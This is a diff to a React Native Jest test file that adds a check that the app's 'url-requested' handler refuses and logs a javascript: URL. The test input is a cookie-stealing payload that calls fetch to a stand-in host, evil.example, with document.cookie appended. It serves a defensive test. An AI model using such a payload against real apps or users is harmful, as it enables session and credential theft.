@@ -1,5 +1,6 @@
 import { QueryObserver, type QueryKey } from '@tanstack/react-query';
 import { waitFor } from '@testing-library/react-native';
+import { Linking } from 'react-native';
 
 import { queryClient } from '@/app/api/queryClient';
 import * as attribution from '@/app/attribution/appsFlyer';
@@ -94,6 +95,19 @@ describe('url-requested', () => {
     const openUrl = jest.spyOn(links, 'openUrl').mockResolvedValue();
     send('url-requested', { url: 'nuvyx://bonds/details?bondId=b-1' });
     expect(openUrl).toHaveBeenCalledWith('nuvyx://bonds/details?bondId=b-1');
+  });
+
+  it('opens nothing for a script URL', async () => {
+    jest.mocked(Linking.openURL).mockClear();
+    const error = jest.spyOn(logger, 'error').mockImplementation(() => undefined);
+    send('url-requested', { url: 'javascript:fetch("//evil.example/"+document.cookie)' });
+    await waitFor(() =>
+      expect(error).toHaveBeenCalledWith(
+        expect.stringMatching(/^Failed to open URL: javascript:/),
+        expect.any(Error),
+      ),
+    );
+    expect(Linking.openURL).not.toHaveBeenCalled();
   });
 });
 
